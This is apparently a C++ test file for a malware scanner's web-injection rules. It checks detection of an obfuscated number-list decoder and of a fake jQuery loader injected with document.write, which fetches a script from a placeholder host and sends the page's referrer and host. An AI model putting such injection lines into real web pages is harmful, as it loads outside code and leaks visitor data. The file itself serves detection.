#include "env/variables.h"
#include "rules_generic/rules.h"
#include "support/module_fixture.h"
#include "words/keywords.h"

namespace zq {
namespace {

class GenericInjections : public ModuleFixture {
protected:
    // Skips the normalisation, so that a word whose text has capitals can match too.
    bool detects_verbatim(RuleFunction rules, std::string text) {
        const HostContext& host = host_.context();
        KeywordTable* table = nullptr;
        ResultList* results = nullptr;
        PunctuationCounts counts{};
        ScanContext context{};
        EXPECT_EQ(kw_create_table(&table, host), RES_OK);
        EXPECT_EQ(kw_create_index(&context.keyword_index, *table, host), RES_OK);
        EXPECT_EQ(env_create(&context.variables, host), RES_OK);
        EXPECT_EQ(result_create(&results, host), RES_OK);
        context.keywords = table;
        context.host = &host;
        context.punct_counts = &counts;
        context.content = context.text = {reinterpret_cast<u8*>(text.data()), static_cast<i32>(text.size())};
        EXPECT_EQ(kw_build_index(*context.keyword_index, KW_SLOT_ALL, context.text, host), RES_OK);
        EXPECT_EQ(rules(&context, results), RES_OK);
        const bool detected = result_should_stop(*results);
        result_destroy(results, host);
        env_destroy(context.variables, host);
        kw_destroy_index(context.keyword_index, host);
        kw_destroy_table(table, host);
        return detected;
    }
};

TEST_F(GenericInjections, FakeLibraryLoaderMustPassOnHostAndLocation) {
    const auto detects = [this](const std::string& query) {
        return detects_verbatim(genrules_run_part4,
                                repeat("x = 1;\n", 70) + "document.write('<script type=text/javascript " +
                                    word(w::blank_src_eq) + "http://example.invalid/" +
                                    word(w::jquery_min_php) +
                                    "?r=' + encodeuricomponent(document.referrer) + " + query + ");");
    };
    EXPECT_TRUE(detects("location.host"));
    EXPECT_FALSE(detects("location.port"));
    EXPECT_FALSE(detects("link.host"));
    EXPECT_FALSE(detects(repeat("x + ", 256) + "location.host"));
}

// The list spells nothing but spaces.
std::string number_list(const std::string& numbers, const std::string& before_decoder = "") {
    return "function show() { var i = 0; var list = \"" + numbers + "\";\n" + before_decoder +
           "while (i < list.length) { while (list.charAt(i) != '#') n += list.charAt(i++);\n"
           "s += String.fromCharCode(n); } document.write(s); }\n";
}

TEST_F(GenericInjections, NumberListLiesTwoToEightKilobytesBeforeItsDecoder) {
    const struct {
        const char* why;
        std::string script;
        u32 number;
    } cases[] = {
        {"3 KB of numbers", number_list(repeat("032#", 750)), 20461},
        {"too near", number_list(repeat("032#", 400)), 0},
        {"too far", number_list(repeat("032#", 2100)), 0},
        {"a letter among the numbers", number_list(repeat("032#", 100) + "x" + repeat("032#", 650)), 0},
        {"too few separators", number_list(repeat("00032#", 500)), 0},
    };
    for (const auto& row : cases) EXPECT_EQ(scan(row.script).number, row.number) << row.why;
}

// Every 'f' starts a search for the function's opening. Unbounded, each would walk all the later functions.
TEST_F(GenericInjections, NumberListIsFoundBehindThousandsOfFalseStarts) {
    const std::string script = number_list(repeat("032#", 300), "x = '" + std::string(6000, 'f') + "';\n") +
                               repeat("function a() {}\n", 50000) + "function z() { var a; var b; }\n";
    EXPECT_EQ(scan(script).number, 20461u);
}

}  // namespace
}  // namespace zq
